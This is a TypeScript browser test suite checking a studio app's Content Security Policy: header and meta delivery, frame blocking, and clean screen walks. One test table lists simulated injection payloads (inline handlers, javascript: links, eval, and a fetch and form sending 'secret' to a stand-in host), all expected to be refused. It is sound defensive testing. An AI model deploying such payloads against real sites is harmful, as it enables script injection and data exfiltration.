// The Content Security Policy in the browser: the built page carries it
// before everything it loads, the demo server sends it as a header with
// frame-ancestors, what an injected text would try is refused and reported,
// and a walk through every screen and sheet of the demo accounts, in light
// and dark mode, is refused nothing.

import { readFileSync } from "node:fs";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import path from "node:path";
import { describe, expect, inject, it, onTestFinished } from "vitest";
import type { Locator, Page } from "playwright-core";
import { contentSecurityPolicy, contentSecurityPolicyHeader } from "../server/contentSecurityPolicy.js";
import type { AppointmentsData } from "../server/records";
import { STUDIO_1 } from "../server/testServer";
import { exactly } from "./support/app";
import { useJourney } from "./support/journey";
import { MEMBER_MENU_SCREENS } from "./support/memberScreens";
import { courseRowOf } from "./support/serverDates";

const j = useJourney();

declare global {
  interface Window {
    /** The policy violations the page reported, as "directive blocked-address". */
    __violations?: string[];
    /** Set by the injected code, should it ever run. */
    __ran?: string;
  }
}

/** An address elsewhere, answered by the test and never fetched. */
const ELSEWHERE = "https://elsewhere.example.org";
const PIXEL = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=", "base64");

/**
 * Records the page's policy violations from its start on, and answers every
 * request that leaves 127.0.0.1 here with a picture of one pixel, so that
 * nothing reaches another server even where the policy would let it.
 */
async function watchViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    window.__violations = [];
    document.addEventListener(
      "securitypolicyviolation",
      (e) => window.__violations!.push(`${e.effectiveDirective} ${e.blockedURI}`.trim()),
      true,
    );
  });
  await page.context().route(
    (url) => url.hostname !== "127.0.0.1",
    (route) => route.fulfill({ status: 200, contentType: "image/png", body: PIXEL }),
  );
}

const violations = (page: Page = j.page) => page.evaluate(() => window.__violations ?? []);

describe("the policy's delivery", () => {
  it("the built page carries the policy as its first element after the charset, before anything it loads", () => {
    const html = readFileSync(path.join(inject("distDir"), "index.html"), "utf8");
    const head = /<head>([\s\S]*)<\/head>/.exec(html)![1];
    const elements = [...head.matchAll(/<(meta|link|script|style|title|base)\b[^>]*>/g)].map((m) => m[0]);
    expect(elements[0]).toMatch(/^<meta charset="utf-8"/);
    expect(elements[1]).toBe(`<meta http-equiv="Content-Security-Policy" content="${contentSecurityPolicy("")}" />`);
    expect(html.match(/http-equiv="Content-Security-Policy"/g)).toHaveLength(1);
  });

  it("the demo server sends it as a header with frame-ancestors, and no page of another origin can show the app in a frame", async () => {
    expect((await j.server.request("/")).headers.get("Content-Security-Policy")).toBe(contentSecurityPolicyHeader(""));
    // A page of another origin on this machine (another port) that frames the app.
    const framer = createServer((_req, res) => {
      res.writeHead(200, { "Content-Type": "text/html; charset=utf-8" });
      res.end(`<iframe src="${j.server.base}/" width="300" height="300"></iframe>`);
    });
    await new Promise<void>((resolve) => framer.listen(0, "127.0.0.1", resolve));
    onTestFinished(
      () =>
        new Promise<void>((resolve) => {
          framer.close(() => resolve());
          framer.closeAllConnections();
        }),
    );
    await j.page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
    await expect.poll(() => j.page.frames().length).toBe(2);
    const frame = j.page.frames()[1];
    // The browser shows its error page in the frame instead of the app.
    await expect.poll(() => frame.url()).toMatch(/^chrome-error:/);
    expect(await frame.locator("#root").count()).toBe(0);
  });
});

describe("what an injected text would try", () => {
  it.each([
    {
      name: "an inline handler",
      directive: "script-src-attr",
      act: async () => {
        document.body.insertAdjacentHTML("beforeend", '<img id="probe" src="x" onerror="window.__ran = \'handler\'">');
        await new Promise((resolve) => document.getElementById("probe")!.addEventListener("error", resolve));
        return window.__ran ?? "refused";
      },
    },
    {
      name: "an inline script element",
      directive: "script-src-elem",
      act: async () => {
        const script = document.createElement("script");
        script.textContent = "window.__ran = 'script'";
        document.body.append(script);
        await new Promise((resolve) => setTimeout(resolve, 50));
        return window.__ran ?? "refused";
      },
    },
    {
      name: "a javascript: address",
      directive: "script-src-elem",
      act: async () => {
        const link = document.createElement("a");
        link.href = "javascript:window.__ran = 'link'";
        document.body.append(link);
        link.click();
        await new Promise((resolve) => setTimeout(resolve, 50));
        return window.__ran ?? "refused";
      },
    },
    {
      name: "eval",
      directive: "script-src",
      // From a timer: code that the test driver evaluates itself is exempt from the eval check.
      act: () =>
        new Promise<string>((resolve) =>
          setTimeout(() => {
            try {
              (0, eval)("window.__ran = 'eval'");
            } catch {
              // Refused: an EvalError.
            }
            resolve(window.__ran ?? "refused");
          }),
        ),
    },
    {
      name: "a request to another server",
      directive: "connect-src",
      act: () =>
        fetch("https://elsewhere.example.org/collect", { method: "POST", body: "secret" }).then(
          () => "sent",
          () => "refused",
        ),
    },
    {
      name: "a script from another server",
      directive: "script-src-elem",
      act: async () => {
        const script = document.createElement("script");
        script.src = "https://elsewhere.example.org/script.js";
        const outcome = new Promise<string>((resolve) => {
          script.onload = () => resolve("loaded");
          script.onerror = () => resolve("refused");
        });
        document.body.append(script);
        return outcome;
      },
    },
    {
      name: "a base address that moves the relative ones",
      directive: "base-uri",
      act: async () => {
        document.head.insertAdjacentHTML("beforeend", '<base href="https://elsewhere.example.org/">');
        return document.baseURI.startsWith("https://elsewhere.example.org") ? "moved" : "refused";
      },
    },
    {
      name: "a form that sends its fields elsewhere",
      directive: "form-action",
      act: async () => {
        document.body.insertAdjacentHTML(
          "beforeend",
          '<form id="probe-form" action="https://elsewhere.example.org/collect" method="post"><input name="p" value="secret"></form>',
        );
        (document.getElementById("probe-form") as HTMLFormElement).submit();
        await new Promise((resolve) => setTimeout(resolve, 300));
        return location.hostname === "127.0.0.1" ? "refused" : "sent";
      },
    },
  ])("$name is refused and reported ($directive)", async ({ directive, act }) => {
    await watchViolations(j.page);
    await j.app.open();
    await j.app.waitForScreen("Start");
    expect(await j.page.evaluate(act)).toBe("refused");
    await expect.poll(() => violations()).toContainEqual(expect.stringMatching(new RegExp(`^${directive}\\b`)));
    // The app goes on showing its screen.
    expect(await j.app.shownTitles()).toEqual(["Start"]);
  });
});

// ---- the walk -----------------------------------------------------------------------------------

type Scheme = "light" | "dark";

/** Every picture drawn in the scope has loaded. */
const picturesLoaded = (scope: Locator) =>
  scope
    .locator("img")
    .evaluateAll(
      (imgs) => imgs.length > 0 && imgs.every((i) => (i as HTMLImageElement).complete && (i as HTMLImageElement).naturalWidth > 0),
    );

async function back(screen: Locator, to: string): Promise<Locator> {
  await screen.locator("ion-back-button").click();
  return j.app.waitForScreen(to);
}

/** A news text with a picture from an https address and one sent as data, as studios write them. */
const NEWS_WITH_PICTURES =
  `# Neue Geräte\nAb sofort zwei neue Kabelzüge.\n<img src="${ELSEWHERE}/pictures/kabelzug.png" width="200" height="100">\n` +
  `<img src="data:image/png;base64,${PIXEL.toString("base64")}" width="200" height="100">`;

/** A member's screens: every side-menu entry, a page of each content list, the sheets, the settings. */
async function memberWalk(): Promise<void> {
  j.server.server.state.studio(STUDIO_1)!.news.find((n) => n.id === 1)!.inhalt = NEWS_WITH_PICTURES;
  await j.app.open();
  const start = await j.app.waitForScreen("Start");
  // The browser reads the web app manifest only when asked (to install the app): here it is asked.
  const manifest = await (await j.context.newCDPSession(j.page)).send("Page.getAppManifest");
  expect(manifest.errors).toEqual([]);
  expect(manifest.data).toContain('"short_name":"Studio App"');
  await j.app.tap(start, "Registrieren");
  await back(await j.app.waitForScreen("Registrieren"), "Start");
  await j.app.logIn(j.app.account("anna"));
  let screen = await j.app.settleOnHome("Hallo Anna", { teleReha: "Abbrechen" });
  await expect.poll(() => screen.locator("img.studio-logo").evaluate((i: HTMLImageElement) => i.complete && i.naturalWidth > 0)).toBe(true);

  for (const [label, title, ready] of MEMBER_MENU_SCREENS) {
    const appointments = title === "Termine" ? j.app.nextReply("termin/get_appointments/") : undefined;
    screen = await j.app.openFromMenu(screen, label, title);
    await screen.locator(ready).first().waitFor();
    if (title === "News") {
      await screen.locator(".news-row").filter({ hasText: "Neue Geräte auf der Trainingsfläche" }).click();
      const single = await j.app.waitForScreen("Nachricht");
      await expect.poll(() => picturesLoaded(single.locator(".info-content"))).toBe(true);
      screen = await back(single, "News");
    }
    if (title === "Angebote" || title === "Kursangebote") {
      await screen.locator(ready).first().click();
      screen = await back(await j.app.waitForScreen(title === "Angebote" ? "Angebot" : "Kursangebot"), title);
    }
    if (title === "Kursplan") {
      await screen.getByRole("button", { name: "Konfiguration" }).click();
      const config = j.app.sheet("Konfiguration Kursplan");
      await config.waitFor({ state: "visible" });
      await config.locator("ion-toggle").click();
      await j.app.tap(config, "Schließen");
      await config.waitFor({ state: "hidden" });
      await screen.locator(".plan-alt").first().waitFor();
    }
    if (title === "Trainingsplan") {
      await screen
        .locator(".training-plan-row")
        .filter({ hasText: exactly("Kraft & Stabilität") })
        .click();
      const plan = await j.app.waitForScreen("Plan");
      await expect.poll(() => picturesLoaded(plan.locator(".exercise-list"))).toBe(true);
      await plan.locator(".exercise-row").filter({ hasText: "Ausfallschritt mit Kurzhanteln" }).click();
      const exercise = await j.app.waitForScreen("Gerät / Übung");
      await expect.poll(() => picturesLoaded(exercise)).toBe(true);
      await back(exercise, "Plan");
      screen = await back(j.app.screen("Plan"), "Trainingsplan");
    }
    if (title === "Letztes Training") await expect.poll(() => picturesLoaded(screen.locator(".workout-list"))).toBe(true);
    if (appointments) {
      const data = (await (await appointments).json()) as AppointmentsData;
      const bookable = data.kurse.find((k) => k.can_book && k.free_places > 1 && !k.is_my_course && !k.is_reserve)!;
      await (await j.app.scrollToRow(screen, courseRowOf(screen, bookable))).click();
      const sheet = j.app.sheet("Kursteilnahme buchen");
      await sheet.waitFor({ state: "visible" });
      await j.app.tapAboveSheet(sheet);
    }
    if (title === "Umsätze") {
      const label = (await screen.locator(".balance-card .balance-label").first().innerText()).trim();
      await j.app.tap(screen.locator(".balance-card").first(), "Details");
      const sales = await j.app.waitForScreen(label);
      // Loading the sales checks the session, and the renewed record asks the Tele-Reha question again.
      await (await j.app.alert()).press("Abbrechen");
      await sales.locator(".sales-entry").first().waitFor();
      screen = await back(sales, "Umsätze");
    }
  }
  const settings = await j.app.openSettings(screen);
  await settings
    .locator("ion-item")
    .filter({ hasText: exactly("Passwort ändern") })
    .click();
  await back(await j.app.waitForScreen("Passwort ändern"), "Einstellungen");
}

/** The trainer's home with the key figures and the trainer view of the appointments with its sheets. */
async function trainerWalk(): Promise<void> {
  const home = await j.app.logInToHome("tobias", "Hallo Tobias");
  await home.locator(".keyfigure-card").first().waitFor();
  const loaded = j.app.nextReply("termin/get_appointments/");
  const screen = await j.app.openFromMenu(home, "Termine", "Termine");
  const data = (await (await loaded).json()) as AppointmentsData;
  await screen.locator('ion-button[aria-label="Hinweise für Trainer"]').click();
  const help = j.app.sheet("Hinweise für Trainer");
  await help.waitFor({ state: "visible" });
  await j.app.tap(help, "Schließen");
  await help.waitFor({ state: "hidden" });
  const course = data.kurse.find((k) => k.is_my_course && k.free_places === 0)!;
  await (await j.app.scrollToRow(screen, courseRowOf(screen, course))).click();
  const courseSheet = j.page.locator("ion-modal.show-modal.book-course-sheet");
  await courseSheet.waitFor();
  const someone = course.participants!.find((p) => p.is_registered && p.user_id && !p.is_cancelled)!;
  await courseSheet.locator(".participant-row").filter({ hasText: someone.name }).click();
  const participant = j.page.locator("ion-modal.show-modal.participant-sheet");
  await participant.waitFor();
  await participant.locator(".participant-phone a, .participant-email a").first().waitFor();
}

describe.each<Scheme>(["light", "dark"])("nothing of the app is refused in %s mode", (scheme) => {
  it.each([
    ["a member's", memberWalk],
    ["the trainer's", trainerWalk],
  ])("on %s screens and sheets", { timeout: 240_000 }, async (_who, walk) => {
    await j.page.emulateMedia({ colorScheme: scheme });
    const refused: string[] = [];
    j.page.on("console", (message) => {
      if (/Content Security Policy/i.test(message.text())) refused.push(message.text());
    });
    await watchViolations(j.page);
    await walk();
    // The page's service worker and workers have started by now; whatever they were refused shows in the console.
    expect(await violations()).toEqual([]);
    expect(refused).toEqual([]);
  });
});
